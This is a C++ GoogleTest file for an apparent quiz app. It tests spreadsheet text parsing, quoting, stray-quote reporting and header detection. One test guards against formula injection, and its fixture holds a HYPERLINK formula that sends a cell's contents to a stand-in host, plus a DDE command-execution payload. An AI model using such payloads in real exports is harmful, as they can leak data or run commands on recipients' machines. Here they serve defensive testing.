// SPDX-License-Identifier: GPL-3.0-or-later
#include "content/SpreadsheetText.h"
#include "tests/fakes/CaseNames.h"

#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

namespace heartpost::testing {
namespace {

// Turns spreadsheet text into rows of cells and back, and checks that cells survive the trip. The
// reading cases first let the separator be found from the text and then parse with it, so both
// steps are tested together. The writing test goes the other way, from rows to text and back with
// each of three separators. The last test tells a row of column names from a row that is already a
// question.
struct ReadCase {
    const char* name;
    std::string text;
    std::vector<SpreadsheetRow> rows;
};

// GoogleTest finds this overload by the argument's type and shows the case name in a failure
// instead of the raw struct.
void PrintTo(const ReadCase& c, std::ostream* out)
{
    *out << c.name;
}

class SpreadsheetReadTest : public ::testing::TestWithParam<ReadCase> {};

TEST_P(SpreadsheetReadTest, CellsComeOutAsTheSpreadsheetHeldThem)
{
    const ReadCase& c = GetParam();
    EXPECT_EQ(ReadSpreadsheetText(c.text, SpreadsheetSeparator(c.text)), c.rows);
}

// Inside quotes a doubled quote stands for one, and a CR LF comes out as "\n" alone. A quote opens
// a quoted cell only at the cell's start, so the one in 5" disk is plain text.
INSTANTIATE_TEST_SUITE_P(
    Spreadsheet, SpreadsheetReadTest,
    ::testing::Values(
        ReadCase{"PlainCommas", "a,b,c\r\nd,e,f\r\n", {{"a", "b", "c"}, {"d", "e", "f"}}},
        ReadCase{"QuotedSeparatorQuoteAndLineBreak",
                 "\"x, y\",\"say \"\"hi\"\"\",\"one\r\ntwo\"\n",
                 {{"x, y", "say \"hi\"", "one\ntwo"}}},
        ReadCase{"EmptyCellsAndNoLastLineEnd", "a,,\n,b,", {{"a", "", ""}, {"", "b", ""}}},
        ReadCase{"EmptyLinesGiveNoRow", "a,b\n\n\r\nc,d\n", {{"a", "b"}, {"c", "d"}}},
        ReadCase{"ByteOrderMarkLeftOut", "\xEF\xBB\xBFq,a\n", {{"q", "a"}}},
        ReadCase{"TabsWinOverCommasInCells", "one, two\tthree\n", {{"one, two", "three"}}},
        ReadCase{
            "SemicolonsAsSomeSpreadsheetsWrite", "a;b\nc;\"d;e\"\n", {{"a", "b"}, {"c", "d;e"}}},
        ReadCase{"UnclosedQuoteRunsToTheEnd", "a,\"b\nc", {{"a", "b\nc"}}},
        ReadCase{"QuoteInsideAnUnquotedCellIsKept", "5\" disk,x\n", {{"5\" disk", "x"}}}),
    ByCaseName());

TEST(SpreadsheetWriteTest, WrittenTextReadsBackCellForCell)
{
    const std::vector<SpreadsheetRow> rows = {
        {"plain", "with, comma", "with \"quote\"", "two\nlines", " spaced "},
        {"", "caf\xC3\xA9", "", "", ""},
        // Found by fuzzing: a row of one empty cell was written as an empty line, and a
        // first cell starting with a byte-order mark lost it.
        {""},
        {"\xEF\xBB\xBFmarked"},
    };
    for (const char separator : {',', '\t', ';'}) {
        SCOPED_TRACE(separator);
        const std::string text = SpreadsheetText(rows, separator);
        EXPECT_EQ(ReadSpreadsheetText(text, separator), rows);
        // The reader drops a byte-order mark at the start of the text, so the writer has to shield
        // one that belongs to the first cell. The literal is split because the f of "first" would
        // otherwise be read as part of the hex escape.
        std::vector<SpreadsheetRow> marked = {{"\xEF\xBB\xBF"
                                               "first",
                                               "x"}};
        EXPECT_EQ(ReadSpreadsheetText(SpreadsheetText(marked, separator), separator), marked);
    }
    // Only the cell that holds the separator gets quotes, and the row ends in CR LF.
    EXPECT_EQ(SpreadsheetText({{"a", "b,c"}}, ','), "a,\"b,c\"\r\n");
}

// A colleague opening the export in a spreadsheet must see the teacher's text, never a
// formula the spreadsheet evaluates: a link that sends the answers away, a command to run.
TEST(SpreadsheetWriteTest, FormulaCellsAreWrittenAsTextAndReadBackAsTheyWere)
{
    const std::vector<SpreadsheetRow> rows = {
        {"=HYPERLINK(\"http://x.example/?\"&B2,\"Click for the answer\")", "+cmd|' /C calc'!A0",
         "@SUM(1+1)", "-5", "\tindented"},
        {"'=already marked", "''+twice", "'plain apostrophe", "'", "a=b"},
        {"=", "don't", "-", "@", "+"},
    };
    for (const char separator : {',', '\t', ';'}) {
        SCOPED_TRACE(separator);
        const std::string text = SpreadsheetText(rows, separator);
        EXPECT_EQ(ReadSpreadsheetText(text, separator), rows);
    }
    EXPECT_EQ(SpreadsheetText({{"=1+1", "@x", "'-y", "'kept"}}, ','), "'=1+1,'@x,''-y,'kept\r\n");
    EXPECT_EQ(SpreadsheetText({{"\tx", "a"}}, ','), "'\tx,a\r\n");
    EXPECT_EQ(SpreadsheetText({{"=A1", "\"=B2\""}}, '\t'), "'=A1\t\"\"\"=B2\"\"\"\r\n");
    // A spreadsheet's own text mark before a formula is taken off on import too.
    EXPECT_EQ(ReadSpreadsheetText("'=1+1,'x\r\n", ','),
              (std::vector<SpreadsheetRow>{{"=1+1", "'x"}}));
}

TEST(SpreadsheetReadTest, AStrayQuoteIsReportedWithTheLineItBeginsOn)
{
    struct Case {
        const char* name;
        std::string text;
        std::optional<std::size_t> line;
    };
    std::string thousandRows = "Question,Right answer\r\nWhat \"is\",x\r\n\"Which one,y\r\n";
    for (int i = 0; i < 1000; ++i)
        thousandRows += "Question " + std::to_string(i) + "?,answer\r\n";
    const Case cases[] = {
        {"quote never closed", thousandRows, 3},
        {"closed, then more of the cell", "a,b\n\"c\"d,e\n", 2},
        {"paired with a quote lines later", "q1,a\n\"q2,a\nq3,\"a\",b\n", 2},
        {"cell over two lines", "\"one\ntwo\",x\n\"three\",y\n", std::nullopt},
        {"quotes inside an unquoted cell", "5\" disk,x\n", std::nullopt},
        {"CR LF counted once", "a\r\nb\r\n\"c", 3},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(ReadSpreadsheet(c.text, ',').strayQuoteLine, c.line);
    }
}

TEST(SpreadsheetHeaderTest, ColumnNamesAreToldFromQuestions)
{
    EXPECT_TRUE(IsHeaderRow({"Question", "Right answer", "Wrong 1"}));
    EXPECT_TRUE(IsHeaderRow({"QUESTIONS", "Correct", "", ""}));
    EXPECT_TRUE(IsHeaderRow({"Frage", "Antwort"}));
    EXPECT_TRUE(IsHeaderRow({"Question", "R\xC3\xA9ponse"}));
    // Words such as "question" and "answer" inside a whole sentence do not make a header, nor does
    // a single cell, even if it says "Question".
    EXPECT_FALSE(IsHeaderRow({"Which question has no answer?", "This one", "", ""}));
    EXPECT_FALSE(IsHeaderRow({"Question"}));
    EXPECT_FALSE(IsHeaderRow({"Which question is the right answer to?", "This one"}));
}

} // namespace
} // namespace heartpost::testing
